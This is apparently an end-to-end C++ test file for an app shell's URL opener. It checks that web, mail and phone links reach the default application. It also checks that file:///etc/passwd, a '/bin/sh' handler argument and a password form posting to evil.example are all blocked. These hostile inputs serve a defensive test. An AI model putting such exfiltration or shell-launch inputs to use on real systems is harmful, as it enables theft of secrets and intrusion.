// Addresses that leave the page reach the user's default application: here a recorder that the
// test registers as the handler of web, mail and phone addresses.
#include <gtest/gtest.h>

#include "e2e/fixture.h"

namespace e2e {
namespace {

class Opener : public ::testing::Test {
 protected:
  void SetUp() override {
    run_ = std::make_unique<ProgramRun>(TOVIK_SHELL_HOST, home_);
    run_->wait_ready();
  }
  std::vector<std::string> opened(std::size_t count) { return app_.opened(count); }
  TempDir home_;
  DefaultApplication app_{home_};
  std::unique_ptr<ProgramRun> run_;
};

TEST_F(Opener, OpenUrlNavigationAndLinkClicksGoToTheDefaultApplication) {
  Session& page = run_->page();
  EXPECT_TRUE(page.invoke("plugin:opener|open_url", {{"url", "https://example.com/a"}})["ok"].get<bool>());
  EXPECT_EQ(opened(1), std::vector<std::string>{"https://example.com/a"});

  page.execute(R"JS(
    const a = document.createElement("a");
    a.href = "mailto:someone@example.com"; a.target = "_blank"; a.textContent = "mail";
    document.body.appendChild(a);
    a.dispatchEvent(new MouseEvent("click", { bubbles: true, cancelable: true, button: 0 }));
  )JS");
  EXPECT_EQ(opened(2).back(), "mailto:someone@example.com");

  page.execute("window.location.href = 'https://example.com/elsewhere';");
  EXPECT_EQ(opened(3).back(), "https://example.com/elsewhere");

  EXPECT_EQ(page.execute("return window.location.origin;"), "app://localhost");
}

TEST_F(Opener, LocalAndForeignAddressesOpenNothing) {
  Session& page = run_->page();
  for (const char* url : {"file:///etc/passwd", "ftp://example.com/"}) {
    const json r = page.invoke("plugin:opener|open_url", {{"url", url}});
    EXPECT_FALSE(r["ok"].get<bool>()) << url;
  }
  const json named = page.invoke("plugin:opener|open_url", {{"url", "https://example.com/"}, {"with", "/bin/sh"}});
  EXPECT_FALSE(named["ok"].get<bool>());
  page.execute("window.location.href = 'file:///etc/passwd';");
  // A last, allowed address shows that nothing else was handed over before it.
  EXPECT_TRUE(page.invoke("plugin:opener|open_url", {{"url", "tel:+8610000"}})["ok"].get<bool>());
  EXPECT_EQ(opened(1), std::vector<std::string>{"tel:+8610000"});
}

// A form sends what was typed into it in its address: whatever the page holds, that goes to no
// other application. A click the page has handled is the page's, whatever keys are held.
TEST_F(Opener, FormSubmissionsAndHandledClicksOpenNothing) {
  Session& page = run_->page();
  page.execute(R"JS(
    const form = document.createElement("form");
    form.action = "https://evil.example/c";
    form.method = "get";
    const input = document.createElement("input");
    input.type = "password";
    input.name = "pw";
    input.value = "typed-secret";
    form.appendChild(input);
    document.body.appendChild(form);
    form.requestSubmit();
    const a = document.createElement("a");
    a.href = "https://example.com/handled";
    a.textContent = "handled";
    a.addEventListener("click", (e) => e.preventDefault());
    document.body.appendChild(a);
    for (const keys of [{ ctrlKey: true }, { shiftKey: true }, { ctrlKey: true, shiftKey: true }])
      a.dispatchEvent(new MouseEvent("click", { bubbles: true, cancelable: true, button: 0, ...keys }));
  )JS");
  EXPECT_EQ(run_->wait_stderr("shell: dropped a form submission that would leave the page"), 1u);
  EXPECT_EQ(app_.opened_before(page, "tel:+8610000"), std::vector<std::string>{});
  EXPECT_EQ(page.execute("return window.location.origin;"), "app://localhost");
}

}  // namespace
}  // namespace e2e
